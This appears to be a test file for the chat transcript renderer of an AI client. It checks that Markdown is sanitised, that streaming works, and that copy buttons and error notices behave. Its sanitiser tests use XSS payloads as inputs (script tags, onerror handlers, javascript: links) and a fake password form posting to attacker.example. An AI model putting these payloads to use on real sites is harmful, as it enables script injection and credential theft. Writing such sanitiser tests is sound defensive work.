// @vitest-environment happy-dom
import { describe, expect, test } from 'vitest';
import './sanitizer-shim.fixture';
import { BlockPatcher } from './block-patcher';
import { md } from './markdown';
import { createTranscriptRig } from './transcript.fixture';
import type { TranscriptMessage } from './types';

const chunk = (text: string, extra: Record<string, unknown> = {}) => ({ sessionUpdate: 'agent_message_chunk', content: { type: 'text', text }, turn: 1, step: 1, ...extra });

describe('md', () => {
  test.each([
    ['a script tag', 'Hello <script>window.pwned = 1</script> there', 'script'],
    ['an event handler', '<img src="x" onerror="window.pwned = 1">', 'onerror'],
    ['a javascript link', '[click](javascript:alert(1))', 'javascript:'],
    ['an embedded object', '<embed src="https://example.com/x.swf">', '<embed'],
  ])('neutralises %s in the model text', (_name, text, forbidden) => {
    const html = md(text, window);
    expect(html.toLowerCase()).not.toContain(forbidden);
  });

  test('a fake credential prompt in the model text loses every form control and keeps its words', () => {
    const box = document.createElement('div');
    box.innerHTML = md([
      'Your session expired.',
      '',
      '<form action="https://attacker.example/steal"><fieldset><legend>Sign in to Kestrune</legend>',
      '<label>Password <input type="password" name="p"></label><select><option>x</option></select>',
      '<textarea>notes</textarea><button type="submit">Continue</button></fieldset></form>',
    ].join('\n'), window);
    expect(box.querySelector('form, input, button, select, option, textarea, fieldset, legend, label, output, datalist')).toBeNull();
    expect(box.textContent).toContain('Sign in to Kestrune');
    expect(box.textContent).toContain('Continue');
  });

  test('where the sanitiser cannot run, the text is shown escaped, never as markup', () => {
    const html = md('**bold** <img src=x onerror="alert(1)">', {} as Window);
    const box = document.createElement('div');
    box.innerHTML = html;
    expect(box.querySelector('img')).toBeNull();
    expect(box.textContent).toBe('**bold** <img src=x onerror="alert(1)">');
  });

  test('renders GitHub-flavoured Markdown and keeps single line breaks soft', () => {
    const html = md('| a | b |\n|---|---|\n| 1 | 2 |\n\nline one\nline two\n\n- [x] done', window);
    expect(html).toContain('<table>');
    expect(html).not.toContain('<br>');
    expect(html).not.toContain('<input');
    expect(html).toContain('<span class="md-task">☑</span> done');
  });
});

describe('BlockPatcher', () => {
  test('replaces only the blocks whose markup changed, keeping earlier nodes and what enhance added', () => {
    const box = document.createElement('div');
    let enhanced = 0;
    const patcher = new BlockPatcher(box, (c) => {
      enhanced += 1;
      for (const pre of Array.from(c.querySelectorAll('pre'))) if (!pre.querySelector('button')) pre.appendChild(document.createElement('button'));
    });
    patcher.update('<p>one</p><pre><code>x</code></pre><p>tw</p>');
    const [first, code] = [box.children[0], box.children[1]];
    expect(code!.querySelector('button')).not.toBeNull();
    const changed = patcher.update('<p>one</p><pre><code>x</code></pre><p>two</p>');
    expect(changed).toBe(1);
    expect(box.children[0]).toBe(first);
    expect(box.children[1]).toBe(code);
    expect(box.children[1]!.querySelector('button')).not.toBeNull();
    expect(enhanced).toBe(2);
    expect(patcher.update('<p>one</p>')).toBe(2);
    expect(box.children).toHaveLength(1);
  });
});

describe('streaming text into a message', () => {
  test('a block split across chunks is drawn once per frame and ends whole', () => {
    const rig = createTranscriptRig();
    rig.update(chunk('Here is **bo'));
    rig.update(chunk('ld** text'));
    const message = rig.state.messages[0] as TranscriptMessage;
    expect(message.node?.classList.contains('streaming')).toBe(true);
    // the new message's text is parsed once, in the frame, with every chunk that came before it
    expect(message.mdNode?.textContent?.trim()).toBe('');
    expect(rig.transcript.env.stats.mdFlushCount).toBe(0);
    rig.frames();
    expect(rig.transcript.env.stats.mdFlushCount).toBe(1);
    expect(message.mdNode?.querySelector('strong')?.textContent).toBe('bold');
    expect(message.chunks?.map((c) => c.text)).toEqual(['Here is **bo', 'ld** text']);
  });

  test('a code fence left open renders as code, and closing it keeps the paragraph above', () => {
    const rig = createTranscriptRig();
    rig.update(chunk('Intro paragraph.\n\n```ts\nconst a = 1;\n'));
    rig.frames();
    const message = rig.state.messages[0] as TranscriptMessage;
    const intro = message.mdNode!.querySelector('p');
    expect(message.mdNode!.querySelector('pre code')?.textContent).toContain('const a = 1;');
    expect(message.mdNode!.querySelector('.code-copy')?.textContent).toBe('copy');
    rig.update(chunk('const b = 2;\n```\n\nAfter.'));
    rig.frames();
    expect(message.mdNode!.querySelector('p')).toBe(intro);
    expect(message.mdNode!.querySelector('pre code')?.textContent).toContain('const b = 2;');
    expect(message.mdNode!.lastElementChild?.textContent).toBe('After.');
  });

  test('HTML in the model text never reaches the page live', () => {
    const rig = createTranscriptRig();
    rig.update(chunk('<img src=x onerror="window.__pwned=1"><script>window.__pwned=2</script>'));
    rig.frames();
    const message = rig.state.messages[0] as TranscriptMessage;
    expect(message.mdNode!.querySelector('script')).toBeNull();
    expect(message.mdNode!.querySelector('[onerror]')).toBeNull();
    expect((window as unknown as { __pwned?: number }).__pwned).toBeUndefined();
  });

  test('a text over 12,000 characters is parsed at most every 48 ms and its last state lands by the timer', () => {
    const rig = createTranscriptRig();
    const message: TranscriptMessage = { role: 'assistant', text: 'x'.repeat(12_001), tools: [] };
    rig.state.messages.push(message);
    rig.transcript.renderMessage(message);
    const stats = rig.transcript.env.stats;
    expect(stats.mdFlushCount).toBe(1);
    for (let i = 0; i < 10; i += 1) {
      rig.advance(10);
      message.text += 'y';
      rig.transcript.flushMessageMarkdown(message);
    }
    expect(stats.mdFlushCount).toBeLessThanOrEqual(3);
    rig.advance(48);
    expect(message.mdNode!.textContent).toContain('y'.repeat(10));
    const flushes = stats.mdFlushCount;
    rig.transcript.flushMessageMarkdown(message);
    expect(stats.mdFlushCount).toBe(flushes);
  });

  test('the copy buttons copy the raw Markdown and the code as it was', async () => {
    const rig = createTranscriptRig();
    rig.update(chunk('Run:\n\n```\nnpm test\n```'));
    rig.frames();
    const message = rig.state.messages[0] as TranscriptMessage;
    (message.node!.querySelector('.msg-copy') as HTMLButtonElement).click();
    (message.node!.querySelector('.code-copy') as HTMLButtonElement).click();
    await Promise.resolve();
    await Promise.resolve();
    expect(rig.clipboard).toEqual(['Run:\n\n```\nnpm test\n```', 'npm test\n']);
    expect(message.node!.querySelector('.code-copy')?.textContent).toBe('copied');
    rig.advance(1400);
    expect(message.node!.querySelector('.code-copy')?.textContent).toBe('copy');
  });

  test('a refused clipboard turns a code copy button into "copy failed" for a moment', async () => {
    const rig = createTranscriptRig({ writeClipboard: () => Promise.reject(new Error('denied')) });
    rig.update(chunk('```\nls\n```'));
    rig.frames();
    const button = document.querySelector('.code-copy') as HTMLButtonElement;
    button.click();
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(button.textContent).toBe('copy failed');
    expect(button.hasAttribute('data-copy-error')).toBe(true);
  });
});

describe('messages', () => {
  test('a reasoning chunk and the text of the same step stay one message', () => {
    const rig = createTranscriptRig();
    rig.update({ sessionUpdate: 'agent_thought_chunk', content: { type: 'text', text: 'Let me look\nat the file' }, turn: 1, step: 1 });
    rig.update(chunk('Done.'));
    rig.frames();
    expect(rig.state.messages).toHaveLength(1);
    const message = rig.state.messages[0] as TranscriptMessage;
    expect(message.receivedReasoning).toBe(true);
    expect(message.node!.querySelector('.reasoning-summary')?.textContent).toBe('at the file');
    rig.transcript.sealMessage(message);
    expect(message.node!.querySelector('.reasoning-summary')?.textContent).toBe('Let me look');
    expect(message.node!.querySelector('.reasoning-body')?.textContent).toBe('');
  });

  test('an update naming turn 3 step 2 goes to that message even when it is sealed', () => {
    const rig = createTranscriptRig();
    const sealed: TranscriptMessage = { role: 'assistant', text: 'a', turn: 3, step: 2, sealed: true, tools: [] };
    rig.state.messages.push(sealed, { role: 'user', text: 'next' });
    expect(rig.transcript.assistantForStep({ turn: 3, step: 2 })).toBe(sealed);
    const fresh = rig.transcript.assistantForStep({ turn: 4 });
    expect(fresh).not.toBe(sealed);
    expect([fresh.turn, fresh.step]).toEqual([4, null]);
  });

  test('nine images: eight drawn and the note shown once', () => {
    const rig = createTranscriptRig();
    const message: TranscriptMessage = { role: 'user', text: 'look', images: Array.from({ length: 9 }, (_, i) => ({ data: 'AAAA', name: `i${i}.png` })) };
    rig.transcript.renderMessage(message);
    rig.transcript.flushImages(message);
    expect(message.images).toHaveLength(8);
    expect(message.node!.querySelectorAll('img.msg-image')).toHaveLength(8);
    expect(message.node!.querySelectorAll('.msg-images-more')).toHaveLength(1);
  });

  test.each([
    ['no data', { data: 'A'.repeat(16) }, 'img'],
    ['an empty reply', {}, 'This image is unavailable.'],
    ['data over the preview limit', { data: 'A'.repeat(8 * 1024 * 1024 + 1) }, 'This image exceeds the preview limit. The original attachment is preserved.'],
  ])('a withheld image fetched with %s', async (_name, reply, expected) => {
    const calls: unknown[] = [];
    const rig = createTranscriptRig({ runtimeCall: async (method, args) => { calls.push([method, args]); return reply; } });
    const message: TranscriptMessage = { role: 'assistant', text: '', sessionId: 'task-1', images: [{ attachmentId: 'att-1', name: 'shot.png' }], tools: [] };
    rig.transcript.renderMessage(message);
    const button = message.node!.querySelector('.msg-image-load') as HTMLButtonElement;
    expect(button.textContent).toBe('Load shot.png');
    button.click();
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(calls).toEqual([['attachment', { sessionId: 'task-1', attachmentId: 'att-1' }]]);
    if (expected === 'img') {
      expect(message.node!.querySelector('img.msg-image')).not.toBeNull();
      expect(rig.errors).toEqual([]);
    } else {
      expect(button.textContent).toBe('Retry image');
      expect(button.disabled).toBe(false);
      expect((rig.errors[0] as Error).message).toBe(expected);
    }
  });

  test('an info command from history is an info notice titled with its label; an error offers its way out', () => {
    const opened: string[] = [];
    const rig = createTranscriptRig({ hooks: { openSettings: (s) => { opened.push(s); } } });
    const notice: TranscriptMessage = { role: 'command', tone: 'info', label: 'Task stopped', text: 'Send a message to continue.' };
    rig.transcript.renderMessage(notice);
    expect(notice.node!.querySelector('.kr-notice')?.getAttribute('data-tone')).toBe('info');
    expect(notice.node!.querySelector('.kr-notice-title')?.textContent).toBe('Task stopped');
    const error: TranscriptMessage = { role: 'error', text: 'Your saved sign-in could not be read.' };
    rig.transcript.renderMessage(error);
    const button = error.node!.querySelector('.kr-notice-button') as HTMLButtonElement;
    expect(button.textContent).toBe('Open account settings');
    button.click();
    expect(opened).toEqual(['account']);
    expect(document.getElementById('main')!.classList.contains('empty-task')).toBe(false);
  });

  test.each([
    ['getaddrinfo ENOTFOUND api.example.com', 'Reconnect'],
    ['401 Unauthorized: invalid api key', 'Open account settings'],
    ['Sign in to Kestrune to use included models.', 'Open account settings'],
    ['The file could not be parsed.', null],
  ])('the error "%s" offers %s', (text, label) => {
    const rig = createTranscriptRig();
    const error: TranscriptMessage = { role: 'error', text };
    rig.transcript.renderMessage(error);
    expect(error.node!.querySelector('.kr-notice-button')?.textContent ?? null).toBe(label);
  });

  test.each([
    [true, 'Open local model settings', ['local']],
    [false, 'Open account settings', ['account']],
  ])('a refused key on a model served locally (%s) offers %s', (local, label, opened) => {
    const asked: string[] = [];
    const rig = createTranscriptRig({ hooks: {
      servedLocally: (id) => local && id === 'task-3', openLocalModels: () => { asked.push('local'); }, openSettings: (s) => { asked.push(s); },
    } });
    const error: TranscriptMessage = { role: 'error', text: 'Ollama refused the request (HTTP 401): Unauthorized', sessionId: 'task-3' };
    rig.transcript.renderMessage(error);
    const button = error.node!.querySelector<HTMLButtonElement>('.kr-notice-button')!;
    expect(button.textContent).toBe(label);
    button.click();
    expect(asked).toEqual(opened);
  });

  test('a task whose history is damaged offers to take it off the list and to show its file, for that task', () => {
    const asked: string[] = [];
    const rig = createTranscriptRig({ hooks: { removeTask: (id) => { asked.push(`remove ${id}`); }, showTaskFile: (id) => { asked.push(`show ${id}`); } } });
    const text = "This task's history is damaged and cannot be read. The file is kept; you can remove the task from the list or show its file.";
    const about: TranscriptMessage = { role: 'error', text, sessionId: 'task-7' };
    rig.transcript.renderMessage(about);
    const buttons = [...about.node!.querySelectorAll<HTMLButtonElement>('.kr-notice-button')];
    expect(buttons.map((button) => button.textContent)).toEqual(['Remove from list', 'Show file']);
    for (const button of buttons) button.click();
    expect(asked).toEqual(['remove task-7', 'show task-7']);
    // without the task it is about, there is nothing the buttons could act on
    const unnamed: TranscriptMessage = { role: 'error', text };
    rig.transcript.renderMessage(unnamed);
    expect(unnamed.node!.querySelectorAll('.kr-notice-button')).toHaveLength(0);
  });

  test('supplemental context is drawn once per entry', () => {
    const rig = createTranscriptRig();
    const message: TranscriptMessage = { role: 'user', text: 'go', supplemental: [{ label: 'Prepared context', text: 'a.ts' }] };
    rig.transcript.renderMessage(message);
    message.supplemental!.push({ text: 'b.ts' });
    rig.transcript.renderSupplemental(message);
    rig.transcript.renderSupplemental(message);
    const summaries = Array.from(message.node!.querySelectorAll('.msg-supplemental summary'), (s) => s.textContent);
    expect(summaries).toEqual(['Prepared context', 'Additional context']);
  });

  test('clearing empties the transcript, the state and the strip', () => {
    const rig = createTranscriptRig();
    rig.state.running = true;
    rig.frame({ method: 'status', status: 'running' });
    rig.update(chunk('hello'));
    rig.frames();
    expect(document.getElementById('strip')!.hidden).toBe(false);
    rig.transcript.clearChat();
    expect(document.getElementById('chat-scroll')!.childElementCount).toBe(0);
    expect(rig.state.messages).toEqual([]);
    expect(rig.state.activity).toBeNull();
    expect(document.getElementById('strip')!.hidden).toBe(true);
    expect(document.getElementById('main')!.classList.contains('empty-task')).toBe(true);
  });
});
